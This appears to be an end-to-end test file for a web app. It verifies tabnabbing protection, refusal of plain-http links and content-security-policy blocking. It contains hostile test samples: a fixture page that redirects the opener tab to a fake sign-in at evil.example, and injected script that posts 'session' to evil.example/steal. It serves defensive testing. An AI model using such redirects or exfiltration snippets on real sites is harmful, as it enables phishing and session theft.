'use strict';

// Outside pages and the page's own policy: a partner site that the app opens cannot move the
// app's tab elsewhere nor learn its address, a plain-http link is never opened, and under the web
// build's content security policy an injected script, a stranger's frame or a connection to a
// stranger never runs or leaves.
const assert = require('node:assert/strict');
const { test } = require('node:test');

const { setupE2E } = require('../harness');

const e2e = setupE2E();
const { pathOf, waitForPath } = e2e;

// A partner page that takes over the tab that opened it when it can, and says whether it could.
const TABNABBING_PAGE = `<!doctype html>
<html lang="ru"><head><meta charset="utf-8"><title>…</title></head>
<body><h1>Партнёр</h1>
<script>
  const opener = window.opener;
  if (opener) opener.location = 'https://evil.example/signin';
  document.title = opener ? 'opener' : 'no opener';
</script>
</body></html>`;

/** Answers the hostile sign-in page and counts the requests for it. */
async function routeFakeSignIn() {
  const hits = [];
  await e2e.context.route('https://evil.example/**', (route) => {
    hits.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><p>Вход</p>' });
  });
  return hits;
}

async function openSignedIn(path, { withTabs = true } = {}) {
  // Sample data holds records that the models report and drop.
  e2e.allowConsoleErrors(/validationError/);
  const page = await e2e.openApp(path, { session: e2e.standIn.issueSession() });
  if (withTabs) await page.getByTestId('scanner-tooltip-close').click();
  return page;
}

// Each way the app opens an outside page: where the user starts, the partner's host, and the press.
const OPENERS = [
  {
    name: 'a link in an FAQ answer',
    path: '/questions',
    host: 'https://egrul.nalog.ru',
    async press(page) {
      await page.locator('[data-testid="faq-group"]', { hasText: 'Организации' }).click();
      await page.getByRole('link', { name: 'сайте налоговой службы' }).click();
    },
  },
  {
    name: '"Перейти на сайт" of an online shop',
    path: '/online-partner-details/701',
    withTabs: false,
    host: 'https://kanctovary-online.ru',
    press: (page) => page.getByText('Перейти на сайт', { exact: true }).click(),
  },
  {
    name: "the landing site's row of the About screen",
    path: '/about-app',
    host: 'https://zentrovale.com',
    press: (page) => page.getByText('zentrovale.com', { exact: true }).click(),
  },
  {
    name: "a mini-app's link message",
    path: '/loyalty/ua-1003?userAccountId=ua-1003',
    withTabs: false,
    host: 'https://kofe-i-tochka.ru',
    async press(page) {
      await page.getByText('Открыть', { exact: true }).click();
      await waitForPath(page, '/mini-app');
      await page.frameLocator('iframe[title="Сервис партнёра"]').getByText('Правила акции').click();
    },
  },
];

for (const { name, path, withTabs, host, press } of OPENERS) {
  test(`a partner page opened by ${name} cannot move the app's tab, nor learn its address`, async () => {
    const signIn = await routeFakeSignIn();
    const referrers = [];
    await e2e.context.route(`${host}/**`, async (route) => {
      if (route.request().resourceType() !== 'document') return route.fulfill({ status: 404, body: '' });
      referrers.push((await route.request().allHeaders()).referer ?? null);
      return route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: TABNABBING_PAGE });
    });
    const page = await openSignedIn(path, { withTabs });
    const opened = e2e.context.waitForEvent('page');
    await press(page);
    const before = pathOf(page);
    const popup = await opened;
    await popup.waitForFunction(() => document.title !== '…');

    assert.equal(await popup.title(), 'no opener');
    assert.equal(new URL(popup.url()).origin, host);
    assert.deepEqual(referrers, [null]);
    assert.equal(new URL(page.url()).origin, e2e.appUrl);
    assert.equal(pathOf(page), before);
    assert.deepEqual(signIn, []);
  });
}

test('an FAQ link to a plain http page is not opened', async () => {
  const pages = [];
  await e2e.context.route('http://egrul.nalog.ru/**', (route) => {
    pages.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>ЕГРЮЛ</p>' });
  });
  // The CMS answer with the link to the tax service's site made plain http.
  await e2e.context.route('**/cms/api/zentrovale-mobile-question-contents**', async (route) => {
    const response = await route.fetch();
    const body = (await response.text()).split('https://egrul.nalog.ru/').join('http://egrul.nalog.ru/');
    await route.fulfill({ response, body });
  });
  const page = await openSignedIn('/questions');
  const refusals = [];
  page.on('console', (message) => {
    if (/Refused to open an address that is not an https page: http:\/\/egrul\.nalog\.ru\//.test(message.text())) refusals.push(message.text());
  });
  const opened = [];
  e2e.context.on('page', (other) => opened.push(other.url()));

  await page.locator('[data-testid="faq-group"]', { hasText: 'Организации' }).click();
  await page.getByRole('link', { name: 'сайте налоговой службы' }).click();
  await e2e.waitFor(() => refusals.length === 1, { message: 'the refusal of the plain http link' });
  assert.deepEqual(opened, []);
  assert.deepEqual(pages, []);
  assert.equal(pathOf(page), '/questions');
});

test('an online shop whose site is plain http offers no button to it', async () => {
  await e2e.context.route('**/marketplace/paymentgateway/marketplace/shop**', async (route) => {
    const response = await route.fetch();
    const body = (await response.text()).split('https://kanctovary-online.ru').join('http://kanctovary-online.ru');
    await route.fulfill({ response, body });
  });
  const page = await openSignedIn('/online-partner-details/701', { withTabs: false });
  await page.getByText('Канцтовары Онлайн').first().waitFor();
  assert.equal(await page.getByText('Перейти на сайт', { exact: true }).count(), 0);
});

// Chromium's words for what the policy refused; each refusal is also a console error.
const REFUSED = /Content Security Policy/;

test('the page holds a policy naming only its own scripts, and the app works under it', async () => {
  e2e.allowConsoleErrors(/validationError/);
  const page = await e2e.newPage();
  const answered = [];
  page.on('requestfinished', (request) => {
    if (request.url().startsWith(`${e2e.standIn.url}/`)) answered.push(request.url());
  });
  await e2e.openApp('/home', { page, session: e2e.standIn.issueSession() });
  await page.getByTestId('scanner-tooltip-close').click();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const scriptSources = /(?:^|;)\s*script-src ([^;]*)/.exec(policy)?.[1].trim();
  assert.equal(scriptSources, "'self'");
  // The policy names the stand-in this page talks to, and the page has reached it.
  assert.match(policy, new RegExp(`connect-src [^;]*${e2e.standIn.url.replace(/[.]/g, '\\.')}`));
  assert.ok(answered.length > 0);
  assert.equal(await page.locator('script:not([src])').count(), 0, 'the page holds no inline script');
});

test('an injected inline script, handler or eval does not run, and no frame or connection reaches a stranger', async () => {
  e2e.allowConsoleErrors(REFUSED, /Failed to fetch/);
  const hits = [];
  await e2e.context.route('https://evil.example/**', (route) => {
    hits.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><p>evil</p>' });
  });
  const page = await e2e.openApp('/');
  await page.getByText('Пользовательское соглашение').waitFor();

  await page.evaluate(() => {
    window.__refused = [];
    document.addEventListener('securitypolicyviolation', (event) => window.__refused.push(event.effectiveDirective));
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true;';
    document.head.append(script);
    const picture = document.createElement('img');
    picture.setAttribute('onerror', 'window.__handlerRan = true;');
    picture.src = 'data:image/png;base64,broken';
    document.body.append(picture);
    // A timer given a text is run as eval (an evaluation from the test tool itself is not held to the policy).
    window.setTimeout('window.__evalRan = true;', 0);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/frame';
    document.body.append(frame);
    window.__sent = 'pending';
    fetch('https://evil.example/steal', { method: 'POST', body: 'session' }).then(
      () => (window.__sent = 'sent'),
      () => (window.__sent = 'refused'),
    );
  });
  // Each refusal of the policy is reported as an event of its own.
  const REFUSED_DIRECTIVES = ['connect-src', 'frame-src', 'script-src', 'script-src-attr', 'script-src-elem'];
  await e2e.waitFor(
    () => page.evaluate((wanted) => wanted.every((name) => window.__refused.includes(name)) && window.__sent !== 'pending', REFUSED_DIRECTIVES),
    { message: 'the refusals of the policy' },
  ).catch(async (error) => {
    throw new Error(`${error.message}: ${await page.evaluate(() => JSON.stringify([window.__refused, window.__sent, window.__evalRan]))}`);
  });
  const outcome = await page.evaluate(() => ({
    inline: window.__inlineRan ?? false,
    handler: window.__handlerRan ?? false,
    evaluated: window.__evalRan ?? false,
    sent: window.__sent,
  }));
  assert.deepEqual(outcome, { inline: false, handler: false, evaluated: false, sent: 'refused' });
  assert.deepEqual(hits, []);
});
